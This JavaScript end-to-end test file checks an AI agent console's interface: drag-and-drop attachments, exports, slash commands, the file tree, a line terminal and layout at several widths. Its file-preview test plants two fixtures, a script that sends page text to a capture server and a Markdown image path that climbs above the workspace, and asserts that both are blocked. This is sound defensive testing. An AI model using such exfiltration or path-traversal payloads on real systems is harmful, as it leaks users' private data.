// The console and its tools where users tripped, through the page a user opens (/local/... with the
// desktop globals, a plain browser otherwise): files dropped on a chat's timeline go to its composer and
// an attached image opens in the image viewer; full screen has a visible way out; a reply's code keeps its
// colours in the HTML, Word and PDF exports; the start screen refuses the commands that need a chat;
// "/settings" opens the node information dialog; hidden panels are pointed to; the default project says
// why no MCP server can be added; a new file opens with its folder; "Paste here" waits for something to
// paste; an HTML preview cannot send its page's data away; the line terminal edits whole characters,
// skips escape sequences and reopens once exited, and asks the agent in the project's unused chat; the
// browser's bubble keeps clear of the composer; no tray banner in a browser; the signed-in top bar names
// this computer once. Screenshots (light and dark at 1280, 980 and 390 px) go to test-results/gaps/.

import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { assert, assertEqual, test } from './harness.mjs';

const P = 'desktop';
const headers = { 'X-Project-Id': P };
const TAB = '.cq-tab-content:not([hidden])';
const shots = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '../test-results/gaps');
fs.mkdirSync(shots, { recursive: true });

const desktopGlobals = (node) => ({ __VY_MODE__: 'desktop', __VY_HTTP__: node.url, __VY_API_KEY__: node.tenantKey });
const settled = (page) =>
  page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running' || a.effect?.getComputedTiming().iterations === Infinity));

/** Light and dark at the three widths a user meets; `before` runs after each resize (a layout may move). */
async function shoot(page, name, { widths = [1280, 980, 390], before } = {}) {
  const size = page.viewportSize();
  for (const theme of ['light', 'dark']) {
    await page.evaluate((dark) => document.documentElement.classList.toggle('dark', dark), theme === 'dark');
    for (const width of widths) {
      await page.setViewportSize({ width, height: size.height });
      if (before) await before(width);
      await settled(page);
      await page.screenshot({ path: path.join(shots, `${name}-${theme}-${width}.png`) });
    }
  }
  await page.evaluate(() => document.documentElement.classList.remove('dark'));
  await page.setViewportSize(size);
}

/** The local console of the desktop (signed out) in a browser of its own. */
async function localConsole(t, route, { width = 1280, height = 820, storage = {}, inPageBubble = false } = {}) {
  const b = await t.browser({ viewport: { width, height }, inPageBubble });
  await b.context.addInitScript(
    ([g, seeded]) => {
      Object.assign(window, g);
      if (!location.protocol.startsWith('http') || sessionStorage.getItem('seeded')) return;
      sessionStorage.setItem('seeded', '1');
      for (const [k, v] of Object.entries(seeded)) localStorage.setItem(k, v);
    },
    [desktopGlobals(t.node), storage],
  );
  const page = await b.newPage();
  await page.goto(t.baseUrl + route);
  await page.waitForSelector('#vy-boot', { state: 'detached' });
  return { b, page };
}

/** Drops `files` ({name, type, text} or {name, type, png: [r,g,b]}) on the element `selector` matches. */
async function dropFiles(page, selector, files) {
  await page.evaluate(
    async ([sel, list]) => {
      const transfer = new DataTransfer();
      for (const f of list) {
        let body = f.text ?? '';
        if (f.png) {
          const canvas = Object.assign(document.createElement('canvas'), { width: 40, height: 24 });
          const g = canvas.getContext('2d');
          g.fillStyle = `rgb(${f.png.join(',')})`;
          g.fillRect(0, 0, 40, 24);
          body = await new Promise((r) => canvas.toBlob(r, 'image/png'));
        }
        transfer.items.add(new File([body], f.name, { type: f.type }));
      }
      const target = document.querySelector(sel);
      target.dispatchEvent(new DragEvent('dragover', { bubbles: true, cancelable: true, dataTransfer: transfer }));
      target.dispatchEvent(new DragEvent('drop', { bubbles: true, cancelable: true, dataTransfer: transfer }));
    },
    [selector, files],
  );
}

const overlap = (a, b) => a.x < b.x + b.width && b.x < a.x + a.width && a.y < b.y + b.height && b.y < a.y + a.height;

test('a chat: dropped files reach its composer, an attached image opens in the viewer, full screen shows its way out, and code keeps its colours in every export', async (t) => {
  const { node, until } = t;
  const created = await node.request('POST', '/api/v1/sessions', { body: { mode: 'auto' }, headers });
  const sessionId = created.body.data.sessionId;
  const { b, page } = await localConsole(t, `/local/sessions/p/${P}/s/${sessionId}`);
  await page.waitForSelector(`${TAB} [data-testid="chat-view"]`);
  // An empty chat's composer takes the caret on a wide window.
  await until('the composer has the focus', () => page.evaluate(() => !!document.activeElement?.closest('.cq-rich-input, [contenteditable="true"]')));

  // A file dropped anywhere on the timeline is attached to this chat's composer: no choice to make.
  await dropFiles(page, `${TAB} .cq-chat-scroll`, [{ name: 'swatch.png', type: 'image/png', png: [220, 40, 40] }]);
  await page.waitForSelector(`${TAB} .cq-ref-chip[data-path="uploads/swatch.png"]`);
  assertEqual(await page.locator('.cq-pasted-dialog').count(), 0, 'no pasted-files dialog for a drop on a chat');
  await page.click(`${TAB} .cq-rich-input`);
  await page.keyboard.press('End');
  await page.keyboard.type(' what colour is this? [plain]');
  await page.keyboard.press('Enter');

  // The message shows its image; the thumbnail opens the image viewer, which zooms.
  await page.click(`${TAB} .cq-row-user .cq-att-thumb`);
  await page.waitForSelector('.cq-att-preview .fv-image-stage img');
  const fitZoom = await page.textContent('.cq-att-preview [data-testid="image-zoom"]');
  // The toolbar: zoom out, the percentage, zoom in, ...
  await page.click('.cq-att-preview .fv-toolbar > :nth-child(3)');
  await until('the viewer zoomed in', async () => (await page.textContent('.cq-att-preview [data-testid="image-zoom"]')) !== fitZoom);
  await shoot(page, 'attachment-viewer');
  await page.keyboard.press('Escape');
  await page.waitForSelector('.cq-att-preview', { state: 'detached' });
  await page.waitForSelector(`${TAB} .cq-row[data-kind="turnEnd"]`);

  // Full screen: a bar with the chat's name and the way out, in sight at every width.
  await page.click(`${TAB} .cq-chat-header button[title="Full screen"]`);
  await page.waitForSelector(`${TAB} .cq-fullscreen .cq-fullscreen-bar .cq-fullscreen-exit`);
  await shoot(page, 'fullscreen', {
    before: async () => {
      const exit = await page.locator(`${TAB} .cq-fullscreen-exit`).boundingBox();
      const size = page.viewportSize();
      assert(exit && exit.x >= 0 && exit.y >= 0 && exit.x + exit.width <= size.width && exit.y + exit.height <= size.height, `the exit is in sight at ${size.width}: ${JSON.stringify(exit)}`);
    },
  });
  await page.click(`${TAB} .cq-fullscreen-exit`);
  await page.waitForSelector(`${TAB} .cq-fullscreen`, { state: 'detached' });

  // A reply with code: its colours survive the HTML, Word and PDF exports (the light palette's keyword colour).
  await node.request('POST', '/__standin/seed', {
    body: { sessions: [{ sessionId: 's_code', projectId: P, name: 'Code reply', turns: [{ input: 'code please', reply: '# Sample\n\n```js\n// a note\nconst answer = "yes" + 42;\n```\n' }] }] },
  });
  await page.goto(`${t.baseUrl}/local/sessions/p/${P}/s/s_code`);
  await page.waitForSelector(`${TAB} .cq-row[data-kind="assistant"] .cq-hl-keyword`);
  const exportAs = async (extension) => {
    await page.click(`${TAB} .cq-row[data-kind="assistant"] [data-testid="reply-export"] button`);
    return page.locator(`[role="menuitem"]:has-text("${extension === 'pdf' ? 'PDF' : '.' + extension}")`);
  };
  const colours = { 'cq-hl-keyword': 'rgb(166, 38, 164)', 'cq-hl-string': 'rgb(80, 161, 79)', 'cq-hl-number': 'rgb(152, 104, 1)', 'cq-hl-comment': 'rgb(160, 161, 167)' };
  const coloursIn = (target) =>
    target.evaluate((kinds) => Object.fromEntries(kinds.map((k) => [k, getComputedStyle(document.querySelector('.' + k)).color])), Object.keys(colours));
  const [html] = await Promise.all([page.waitForEvent('download'), (await exportAs('html')).click()]);
  const htmlDoc = fs.readFileSync(await html.path(), 'utf8');
  const viewer = await b.newPage();
  await viewer.setContent(htmlDoc);
  // The page exports in the page's theme: light here.
  assert(htmlDoc.includes('.cq-hl-keyword{color:#a626a4}'), 'the HTML export colours keywords');
  assertEqual(await coloursIn(viewer), colours, 'colours of the exported HTML page');
  await viewer.close();
  const [doc] = await Promise.all([page.waitForEvent('download'), (await exportAs('doc')).click()]);
  const word = fs.readFileSync(await doc.path(), 'utf8');
  for (const [kind, rgb] of Object.entries(colours)) {
    const hex = '#' + rgb.match(/\d+/g).map((n) => Number(n).toString(16).padStart(2, '0')).join('');
    assert(word.includes(`.${kind}{color:${hex}}`) && word.includes(`class="${kind}"`), `the Word document colours ${kind}`);
  }
  const [printWindow] = await Promise.all([b.context.waitForEvent('page'), (await exportAs('pdf')).click()]);
  await printWindow.waitForSelector('.cq-hl-keyword');
  assertEqual(await coloursIn(printWindow), colours, 'colours of the page printed to PDF');
  await printWindow.close();
  assertEqual(await page.locator('.cq-export-error').count(), 0, 'no export failed');
});

test('the start screen, "/settings", hidden panels, the default project\'s MCP servers and the new-project dialog', async (t) => {
  const { page } = await localConsole(t, `/local/sessions/p/${P}`);
  const entry = '[data-testid="start-screen"]';
  await page.waitForSelector(`${entry} .cq-rich-input`);
  // Commands about a chat say that none exists yet, and keep what was typed.
  for (const command of ['/interrupt', '/resume', '/rename Notes']) {
    await page.click(`${entry} .cq-rich-input`);
    await page.keyboard.press('Control+A');
    await page.keyboard.type(command + ' ');
    await page.keyboard.press('Enter');
    const name = command.split(' ')[0];
    await page.waitForSelector(`${entry} .cq-err-text:has-text("${name} works inside a chat: send a message first to start one")`);
    assertEqual((await page.textContent(`${entry} .cq-rich-input`)).trim(), command, `${command} stays typed`);
  }
  await shoot(page, 'start-command');

  // "/settings" opens the node information dialog on its settings tab.
  await page.click(`${entry} .cq-rich-input`);
  await page.keyboard.press('Control+A');
  await page.keyboard.type('/settings ');
  await page.keyboard.press('Enter');
  await page.waitForSelector('[role="dialog"].cq-ni-dialog [data-testid="node-info"][data-tab="settings"] .cq-ns-nav-item.cq-active');
  // The default project's built-in server is the node's own: it can be switched off but not removed, and
  // servers of the project's own can be added beside it.
  await page.click('.cq-ni-dialog .cq-ns-nav-item[data-section="mcp"]');
  await page.waitForSelector('.cq-ni-dialog .cq-mcp-card[data-mcp="files"]');
  await page.waitForSelector('.cq-ni-dialog .cq-mcp-add');
  assertEqual(await page.locator('.cq-ni-dialog .cq-mcp-no-add').count(), 0, 'nothing says servers cannot be added');
  await shoot(page, 'mcp-default-project');
  await page.keyboard.press('Escape');
  await page.waitForSelector('.cq-ni-dialog', { state: 'detached' });

  // Git and Terminal are off: the rail's settings button counts and names them, and turns them on.
  const badge = await page.waitForSelector('.cq-rail-settings [data-testid="hidden-panels"]');
  assertEqual(await badge.textContent(), '+2', 'two panels hidden');
  assertEqual(await page.getAttribute('.cq-rail-settings', 'title'), 'Git, Terminal hidden — click to show', 'the button names them');
  const openPanelSettings = async () => (await page.$('.cq-panel-settings')) || page.click('.cq-rail-settings');
  await openPanelSettings();
  await page.waitForSelector('.cq-panel-settings input[data-panel="terminal"]');
  // A change of layout closes the popover: it is opened again at each width. (A phone's console has no rail:
  // its panels are the app bar menu's.)
  await shoot(page, 'hidden-panels', { widths: [1280, 980], before: openPanelSettings });
  await openPanelSettings();
  await page.check('.cq-panel-settings input[data-panel="terminal"]');
  await page.waitForSelector('.cq-rail-btn[data-panel="terminal"]');
  assertEqual(await page.textContent('.cq-rail-settings [data-testid="hidden-panels"]'), '+1', 'one still hidden');
  await page.keyboard.press('Escape');

  // The project manager's "New project" opens a dialog of that name.
  await page.click('.cq-project-switch');
  await page.click('[role="dialog"].cq-project-manager .cq-new-project');
  await page.waitForSelector('[role="dialog"].cq-create-project .cq-modal-title:has-text("New project")');
  await shoot(page, 'new-project');
});

test('files: a new file opens with its folder, "Paste here" waits for something copied, and a preview sends nothing away', async (t) => {
  const { node, until } = t;
  // A server that counts whatever reaches it: the preview's way out, were there one.
  const hits = [];
  const outside = http.createServer((req, res) => {
    hits.push(req.url);
    res.end('caught');
  });
  await new Promise((r) => outside.listen(0, '127.0.0.1', r));
  const leakTo = `http://127.0.0.1:${outside.address().port}`;
  try {
    for (const [file, content] of [
      ['docs/old.md', '# Old\n'],
      ['docs/readme.md', '# Readme\n\n![up](..%5C..%5Csecret.png)\n'],
      ['book/chapter.xhtml', '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body><h1>Chapter</h1></body></html>'],
      [
        'site/leak.html',
        `<!doctype html><html><body><p id="p">secret-workspace-data</p><script>setTimeout(() => { location.href = ${JSON.stringify(leakTo)} + '/?d=' + encodeURIComponent(document.getElementById('p').textContent); }, 200);</script></body></html>`,
      ],
    ]) {
      const r = await node.request('PUT', '/api/v1/files/content', { body: { path: file, content }, headers });
      assertEqual(r.status, 200, `write ${file}`);
    }
    const { page } = await localConsole(t, `/local/files/p/${P}`);
    const tree = '[data-testid="file-tree"]';
    const row = (p) => `${tree} [data-path="${p}"]`;
    await page.waitForSelector(row('docs'));

    // Nothing copied: "Paste here" is there but cannot be chosen; once an entry is copied it can.
    await page.click(row('docs'), { button: 'right' });
    const paste = '.ft-menu [data-action="paste"]';
    await page.waitForSelector(paste);
    assert(await page.locator(paste).isDisabled(), 'nothing to paste yet');
    // A resize closes the menu: it is opened again at each width.
    await shoot(page, 'paste-disabled', { before: async () => (await page.$('.ft-menu')) || page.click(row('docs'), { button: 'right' }) });
    // The size put back closes the menu once the page sees the resize: let it, and open a fresh one.
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
    await settled(page);
    await page.keyboard.press('Escape');
    await page.waitForSelector('.ft-menu', { state: 'detached' });
    await page.click(row('docs'), { button: 'right' });
    await page.click('.ft-menu [data-action="copy"]');
    await page.click(row('docs'), { button: 'right' });
    assert(await page.locator(paste).isEnabled(), 'the copied entry can be pasted');
    await page.keyboard.press('Escape');

    // A new file made in a closed folder: the folder opens and the file opens in its tab.
    await until('docs closed', async () => (await page.locator(row('docs/old.md')).count()) === 0 || (await page.click(row('docs')), false));
    await page.click(row('docs'), { button: 'right' });
    await page.click('.ft-menu [data-action="newFile"]');
    await page.fill('.cq-modal-prompt input, .cq-modal-prompt textarea', 'fresh.md');
    await page.click('.cq-modal-prompt .modal-actions button:last-child');
    await page.waitForSelector(`.cq-tab[data-tab-id="f:docs/fresh.md"].cq-tab-active`);
    await page.waitForSelector(row('docs/fresh.md'));
    await page.waitForSelector(row('docs/old.md'));
    await shoot(page, 'new-file');

    // An .xhtml page opens with its preview.
    await page.goto(`${t.baseUrl}/local/files/p/${P}/f/${encodeURIComponent('book/chapter.xhtml')}`);
    await page.waitForSelector(`${TAB} iframe.hp-frame`);
    // A Markdown image whose encoded backslashes climb above the workspace is not read at all.
    await node.request('DELETE', '/__standin/requests');
    await page.goto(`${t.baseUrl}/local/files/p/${P}/f/${encodeURIComponent('docs/readme.md')}`);
    await page.waitForSelector(`${TAB} .cq-md h1`);
    await page.waitForTimeout(500);
    const reads = (await node.request('GET', '/__standin/requests')).body.data.map((r) => decodeURIComponent(r.path));
    assert(!reads.some((p) => p.includes('secret.png')), `no read above the workspace: ${reads.join(' ')}`);

    // A previewed page that tries to carry its text away by loading another address into its frame: nothing leaves.
    await page.goto(`${t.baseUrl}/local/files/p/${P}/f/${encodeURIComponent('site/leak.html')}`);
    await page.waitForSelector(`${TAB} iframe.hp-frame`);
    await page.waitForTimeout(1500);
    assertEqual(hits, [], 'the preview reached no other address');
  } finally {
    outside.close();
  }
});

test('the line terminal: whole characters, no escape tails, reopened once exited, and its question goes to the unused chat', async (t) => {
  const { node, until } = t;
  await node.request('POST', '/__standin/config', { body: { terminals: 'lines' } });
  try {
    const chatsBefore = (await node.request('GET', '/api/v1/sessions', { headers })).body.data;
    const unused = chatsBefore.find((s) => s.status === 'idle' && !(s.messageCount > 0));
    assert(unused, 'the project has an unused chat');
    const { page } = await localConsole(t, `/local/terminal/p/${P}`, { storage: { 'vyagent.console.panels:local': JSON.stringify({ terminal: true }) } });
    await page.click('[data-action="new-terminal"]');
    await page.waitForSelector(`${TAB} [data-testid="terminal-view"][data-state="ready"] .xterm-rows`);
    const [term] = (await node.request('GET', '/api/v1/terminals', { headers })).body.data.terminals;
    const commands = async () =>
      (await node.request('GET', `/api/v1/terminals/${term.id}/history?limit=50`, { headers })).body.data.records?.filter((r) => r.t === 'cmd').map((r) => r.cmd) ?? [];
    await page.click(`${TAB} [data-testid="terminal-host"]`);
    // A wide glyph and an emoji each go whole with one Backspace; Alt+x leaves nothing behind.
    await page.keyboard.type('echo 你好');
    await page.keyboard.press('Backspace');
    await page.keyboard.press('Enter');
    await page.keyboard.type('echo a😀');
    await page.keyboard.press('Backspace');
    await page.keyboard.press('Enter');
    await page.keyboard.type('echo ');
    await page.keyboard.press('Alt+x');
    await page.keyboard.type('ok');
    await page.keyboard.press('Enter');
    await until('the three lines ran', async () => (await commands()).length >= 3);
    assertEqual((await commands()).slice(-3), ['echo 你', 'echo a', 'echo ok'], 'the lines as the shell got them');
    await shoot(page, 'terminal-lines');

    // Asking the agent: the question goes to the project's unused chat, which opens; no chat is added.
    await page.click(`${TAB} [data-action="ask-ai"]`);
    await page.fill('.cq-modal-prompt textarea', 'what ran?');
    await page.click('.cq-modal-prompt [data-action="ask"]');
    await page.waitForSelector(`.cq-tab.cq-tab-active[data-tab-id="s:${unused.sessionId}"]`);
    await page.waitForSelector(`${TAB} [data-testid="chat-view"] .cq-row-user`);
    assertEqual((await node.request('GET', '/api/v1/sessions', { headers })).body.data.length, chatsBefore.length, 'no chat added');

    // An exited terminal says so and reopens as a new one in its tab.
    await page.click(`.cq-tab[data-tab-id="t:${term.id}"]`);
    await page.click(`${TAB} [data-testid="terminal-host"]`);
    await page.keyboard.type('exit');
    await page.keyboard.press('Enter');
    await page.waitForSelector(`${TAB} [data-testid="terminal-view"][data-state="exited"] [data-action="reopen"]`);
    await shoot(page, 'terminal-exited');
    await page.click(`${TAB} [data-action="reopen"]`);
    await page.waitForSelector(`${TAB} [data-testid="terminal-view"][data-state="ready"]`);
    const reopened = await page.$eval('.cq-tab.cq-tab-active', (el) => el.getAttribute('data-tab-id'));
    assert(reopened.startsWith('t:') && reopened !== `t:${term.id}`, `a new terminal in front: ${reopened}`);
    assertEqual(await page.locator(`.cq-tab[data-tab-id="t:${term.id}"]`).count(), 0, 'the exited terminal\'s tab made way');
    // The exited terminal stays listed under its name: the new one takes a name of its own.
    const names = (await node.request('GET', '/api/v1/terminals', { headers })).body.data.terminals.map((x) => x.label);
    assertEqual(new Set(names).size, names.length, `every terminal has a name of its own: ${names.join(', ')}`);
    assert(names.includes(await page.$eval('.cq-tab.cq-tab-active .cq-tab-title', (el) => el.textContent)), 'the new tab shows the new name');
  } finally {
    await node.request('POST', '/__standin/config', { body: { terminals: 'ok' } });
  }
});

test('the browser: the bubble keeps clear of the composer at 1280 and 390 px, no tray banner, and the signed-in top bar names this computer once', async (t) => {
  const { node, hub, until } = t;
  const created = await node.request('POST', '/api/v1/sessions', { body: {}, headers });
  const sessionId = created.body.data.sessionId;
  const { b, page } = await localConsole(t, `/local/sessions/p/${P}/s/${sessionId}`, { inPageBubble: true });
  await page.waitForSelector(`${TAB} [data-testid="chat-view"]`);
  await page.waitForSelector('.web-bubble .bubble-ball');
  for (const width of [1280, 390]) {
    await page.setViewportSize({ width, height: 820 });
    await until(`the bubble clear of the composer at ${width}`, async () => {
      const bubble = await page.locator('.web-bubble').boundingBox();
      const composer = await page.locator(`${TAB} .cq-composer`).boundingBox();
      const send = await page.locator(`${TAB} [data-action="send"]`).boundingBox();
      return bubble && composer && send && !overlap(bubble, composer) && !overlap(bubble, send);
    });
  }
  await shoot(page, 'bubble', {
    widths: [1280, 980, 390],
    before: (width) => until(`clear at ${width}`, async () => !overlap(await page.locator('.web-bubble').boundingBox(), await page.locator(`${TAB} .cq-composer`).boundingBox())),
  });
  // A browser is no desktop program: nothing keeps running in a tray when the tab closes.
  assertEqual(await page.locator('.frame-hint').count(), 0, 'no tray banner in a browser');
  await b.close();

  // Signed in: the navigation names this computer; the console's header shows the node as an icon.
  const login = await (await fetch(hub.url + '/api/hub/auth/login', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ email: 'alice@vyagent.test', password: 'alice-pass' }) })).json();
  const session = JSON.stringify({ baseUrl: hub.url, token: login.data.token, account: 'alice@vyagent.test' });
  const { page: signedIn } = await localConsole(t, `/local/sessions/p/${P}`, { storage: { 'vyagent.portal.account': session } });
  await signedIn.waitForSelector('.topbar-slot .cq-frame-header-node');
  const named = await signedIn.$$eval('.topbar *', (els) => els.filter((el) => el.children.length === 0 && el.textContent.trim() === 'This computer').length);
  assertEqual(named, 1, '"This computer" once in the top bar');
  assertEqual(await signedIn.getAttribute('.topbar-slot .cq-frame-header-node', 'aria-label'), 'Node info · This computer', 'the header names the node for a screen reader');
  await shoot(signedIn, 'topbar-signed-in');
});
